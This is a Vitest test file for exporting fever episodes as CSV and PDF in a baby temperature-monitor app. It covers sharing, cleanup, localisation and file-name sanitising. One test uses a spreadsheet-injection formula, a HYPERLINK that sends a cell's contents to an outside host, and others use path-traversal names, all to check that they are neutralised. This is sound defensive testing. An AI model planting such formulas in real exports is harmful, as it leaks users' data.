import { describe, expect, test } from 'vitest';
import { settle } from '../app/boot-app';
import { query, startedApp, type Monitor } from '../app/monitor-testing';
import { ONE_PIXEL_PNG } from '../platform/fakes/fake-charts';
import { FakeFiles } from '../platform/fakes/fake-platform';
import { CSV_TYPE, EXPORT_FILE, fileWord, PDF_TYPE } from './episode-export';
import { EPISODE_IDS as ID } from './record-ids';

process.env.TZ = 'Europe/Prague';

const T0 = new Date(2026, 11, 31, 0, 44).getTime();
const MIN = 60_000;

/** Ana's episode of three samples and two notes, crashed (no end stored), its detail screen open. */
async function openEpisode(a: Monitor, fechaFin = ''): Promise<number> {
  await query(a, "INSERT INTO baby_table (imagen, nombre, sexo, altura, peso, fecha) VALUES ('', 'Ana \"=1+1\"', 'sexo-2', '0', '0', '2026-09-30')");
  await query(a, 'INSERT INTO episodio_table (idBebe, fechaInicio, fechaFin) VALUES (1, ?, ?)', [String(T0), fechaFin]);
  const id = Number((await query(a, 'SELECT max(id) AS id FROM episodio_table'))[0].id);
  for (const [m, v] of [[0, '37.2'], [2, '38.4'], [4, '38.1']] as const) {
    await query(a, 'INSERT INTO temperatura_table (idEpisodio, fecha, valor) VALUES (?, ?, ?)', [id, String(T0 + m * MIN), v]);
  }
  await query(a, 'INSERT INTO annotations_table (idEpisodio, fecha, titulo, descripcion) VALUES (?, ?, ?, ?), (?, ?, ?, ?)', [
    id, String(T0 + 3 * MIN), 'Later', '', id, String(T0 + MIN), 'Paracetamol, "2.5 ml"', 'line one\nline two',
  ]);
  a.fn.detalleEpisodio(id);
  await settle();
  return id;
}

const tap = async (a: Monitor) => {
  a.fn.exportarEpisodio(a.ui.el(ID.exportButton).attributes['data-arg']);
  await settle(20);
};

describe('exporting an episode', () => {
  test('the button carries the episode; one tap shares a CSV and a PDF together, deleted once the sheet is done', async () => {
    const a = await startedApp();
    a.platform.shareSheet.answer = 'manual';
    const id = await openEpisode(a);
    expect(a.ui.el(ID.exportButton).attributes['data-arg']).toBe(String(id));
    await tap(a);
    const [request] = a.platform.shareSheet.requests;
    const names = [...a.platform.files.written.keys()];
    expect(names).toEqual([expect.stringMatching(new RegExp(`^calidra-episode-${id}-\\d{8}-\\d{6}\\.csv$`)), expect.stringMatching(/\.pdf$/)]);
    expect(request).toEqual({
      message: '',
      subject: `Temperature report · Episode ${id} · Ana "=1+1"`,
      files: names.map((n) => a.platform.files.folder + n),
      types: [CSV_TYPE, PDF_TYPE],
    });
    const file = a.platform.files.written.get(names[0])!;
    // A byte order mark first, so spreadsheets read the file as UTF-8.
    expect([...new Uint8Array(await file.arrayBuffer()).subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const csv = await file.text();
    expect(csv.startsWith('"Time","°C","°F"\r\n2026-12-31T00:44:00+01:00,37.2,99.0\r\n')).toBe(true);
    // Notes oldest first, as typed.
    expect(csv.endsWith('\r\n"Time","Title","Description"\r\n2026-12-31T00:45:00+01:00,"Paracetamol, ""2.5 ml""","line one\nline two"\r\n2026-12-31T00:47:00+01:00,"Later",""\r\n')).toBe(true);
    expect([...a.platform.files.stored]).toEqual(names);
    a.platform.shareSheet.finish();
    await settle();
    expect([...a.platform.files.stored]).toEqual([]);
  });

  test('the report: the chart on screen, the crashed end from the last sample, the threshold in force', async () => {
    const a = await startedApp();
    await openEpisode(a);
    await tap(a);
    const [page] = a.platform.reports.pages;
    expect(page.chart).toBe(ONE_PIXEL_PNG);
    expect(page.subtitle).toEqual(['Ana "=1+1"', '3 months']);
    expect(page.facts.map((f) => [f.label, f.value])).toEqual([
      ['Start', 'December 31st, 2026 00:44'],
      ['End', 'December 31st, 2026 00:48 (last sample; no end was recorded)'],
      ['Length', '4 min'],
      ['Peak', '38.4 °C · 31 Dec 00:46'],
      [`Time at or above ${a.state.temperaturaAlarma!.toFixed(1)} °C`, '2 min'],
    ]);
    expect(page.notes.rows.map((r) => r.title)).toEqual(['Paracetamol, "2.5 ml"', 'Later']);
  });

  test('with no threshold in the app state (settings not read) the report counts against the 38.0 the alarm acts on', async () => {
    const a = await startedApp();
    a.state.temperaturaAlarma = undefined;
    await openEpisode(a);
    await tap(a);
    expect(a.platform.reports.pages[0].facts.at(-1)).toEqual({ label: 'Time at or above 38.0 °C', value: '2 min' });
  });

  test('an hour the thermometer sent nothing counts no time at or above the threshold', async () => {
    const a = await startedApp();
    const id = await openEpisode(a, String(T0 + 66 * MIN));
    await query(a, "INSERT INTO temperatura_table (idEpisodio, fecha, valor) VALUES (?, ?, '38.5')", [id, String(T0 + 64 * MIN)]);
    await tap(a);
    expect(a.platform.reports.pages[0].facts.at(-1)?.value).toBe('4 min');
  });

  test('a note a spreadsheet would run gets its apostrophe in the CSV only; the report shows it as typed', async () => {
    const a = await startedApp();
    const id = await openEpisode(a);
    const typed = '=HYPERLINK("http://x?"&A1,"see")';
    await query(a, 'UPDATE annotations_table SET titulo = ?, descripcion = ? WHERE idEpisodio = ? AND titulo = ?', [typed, '-2 ml', id, 'Later']);
    await tap(a);
    const csv = await [...a.platform.files.written.values()][0].text();
    expect(csv).toContain(`,"'=HYPERLINK(""http://x?""&A1,""see"")","'-2 ml"\r\n`);
    expect(a.platform.reports.pages[0].notes.rows.at(-1)).toMatchObject({ title: typed, description: '-2 ml' });
  });

  test('in Russian and Fahrenheit, as the settings say at the tap', async () => {
    const a = await startedApp();
    await openEpisode(a, String(T0 + 6 * MIN));
    a.state.temperatureType = 0;
    a.state.idioma = 'ru';
    a.fn.reloadIdioma();
    await settle();
    await tap(a);
    const [page] = a.platform.reports.pages;
    expect(page.title).toMatch(/^Отчёт о температуре · Эпизод \d+$/);
    expect(page.facts[3].value.startsWith('101,1 °F')).toBe(true);
    const csv = await [...a.platform.files.written.values()][0].text();
    expect(csv.startsWith('"Время","°F","°C"\r\n')).toBe(true);
  });

  test.each([
    ['the report', (a: Monitor) => void (a.platform.reports.next = new Error('font not loaded')), 'Export failed: report not made: font not loaded'],
    ['the disk', (a: Monitor) => void (a.platform.files.failWrite = 'disk full'), 'disk full'],
  ])('a failure of %s: an alert, a log line, no file left, and the next tap works', async (_what, breakIt, line) => {
    const a = await startedApp();
    await openEpisode(a);
    breakIt(a);
    await tap(a);
    expect(a.platform.dialogs.last).toMatchObject({ title: 'Error', message: 'The report could not be made.' });
    expect(a.platform.log.lines.some((l) => l.includes(line))).toBe(true);
    expect(a.platform.shareSheet.requests).toEqual([]);
    expect([...a.platform.files.stored]).toEqual([]);
    a.platform.files.failWrite = undefined;
    await tap(a);
    expect(a.platform.shareSheet.requests).toHaveLength(1);
  });

  test('a cancelled sheet is logged and the files are deleted; a second tap while one is under way does nothing', async () => {
    const a = await startedApp();
    a.platform.shareSheet.answer = 'manual';
    await openEpisode(a);
    await tap(a);
    await tap(a);
    expect(a.platform.shareSheet.requests).toHaveLength(1);
    expect(a.platform.log.lines).toContain('exportarEpisodio: an export is under way');
    a.platform.shareSheet.finish(new Error('Share canceled'));
    await settle();
    expect(a.platform.log.lines).toContain('Export not shared: Share canceled');
    expect([...a.platform.files.stored]).toEqual([]);
    await tap(a);
    expect(a.platform.shareSheet.requests).toHaveLength(2);
  });

  test('the detail screen left before the export is ready: nothing written or shared, and the next export works', async () => {
    const a = await startedApp();
    const id = await openEpisode(a);
    a.fn.exportarEpisodio(a.ui.el(ID.exportButton).attributes['data-arg']);
    a.fn.back();
    await settle(20);
    expect(a.platform.shareSheet.requests).toEqual([]);
    expect([...a.platform.files.stored]).toEqual([]);
    expect(a.platform.log.lines).toContain(`Export of episode ${id} dropped: its screen was left while it was read`);
    a.fn.detalleEpisodio(id);
    await settle();
    await tap(a);
    expect(a.platform.shareSheet.requests).toHaveLength(1);
  });

  test('an episode deleted meanwhile: an alert, nothing shared', async () => {
    const a = await startedApp();
    const id = await openEpisode(a);
    await query(a, 'DELETE FROM episodio_table WHERE id = ?', [id]);
    await tap(a);
    expect(a.platform.dialogs.last?.message).toBe('The report could not be made.');
    expect(a.platform.log.lines).toContain(`Export failed: episode ${id} not found`);
    expect(a.platform.reports.pages).toEqual([]);
  });
});

describe('the files’ names', () => {
  test.each([
    ['episode', 'episode'],
    ['Épisode', 'episode'],
    ['epizoda', 'epizoda'],
    ['jilu', 'jilu'],
    // Nothing that a file system, a path or the name's own dashes would misread.
    [' a/b\\c:d*e?f"g<h>i|j.k-l\nm ', 'a_b_c_d_e_f_g_h_i_j_k_l_m'],
    ['эпизод', 'episode'],
    ['../..', 'episode'],
    ['', 'episode'],
  ])('the word %j is written %j', (text, word) => {
    expect(fileWord(text)).toBe(word);
    expect(EXPORT_FILE.test(`calidra-${word}-3-20261231-004400.pdf`)).toBe(true);
  });
});

test.each(['cs', 'en', 'es', 'fr', 'pl', 'ru', 'uk', 'zh'])('%s: the word of the file names is written as a file name takes it', async (lang) => {
  const { readFileSync } = await import('node:fs');
  const texts = JSON.parse(readFileSync(new URL(`../locale/idioma-${lang}.json`, import.meta.url), 'utf8')) as Record<string, string>;
  expect(fileWord(texts.archivo_episodio)).toBe(texts.archivo_episodio);
});

describe('export files left behind', () => {
  const LEFT = ['calidra-episode-3-20261231-004400.csv', 'calidra-episode-3-20261231-004400.pdf', 'calidra-epizod-4-20261231-004400.pdf'];
  const KEPT = ['img-1767138240000.jpg', 'calidra-episode-notes.txt', 'calidra-backup-auto.zip'];

  test('by a page that died while sharing them: removed at the next start, with a log line; every other file stays', async () => {
    const files = new FakeFiles();
    for (const name of [...LEFT, ...KEPT]) files.stored.add(name);
    const a = await startedApp({ platform: { files } });
    expect([...files.stored]).toEqual(KEPT);
    expect(a.platform.log.lines.filter((l) => l.startsWith('Leftover'))).toEqual(LEFT.map((n) => `Leftover export file removed: ${n}`));
  });

  test('a folder that cannot be listed is logged and the start goes on', async () => {
    const files = new FakeFiles();
    files.stored.add(LEFT[0]);
    files.failList = 'folder unreadable';
    const a = await startedApp({ platform: { files } });
    expect([...files.stored]).toEqual([LEFT[0]]);
    expect(a.platform.log.lines).toContain('Leftover export files not looked for: folder unreadable');
    expect(a.state.activa).toBe(1);
  });
});
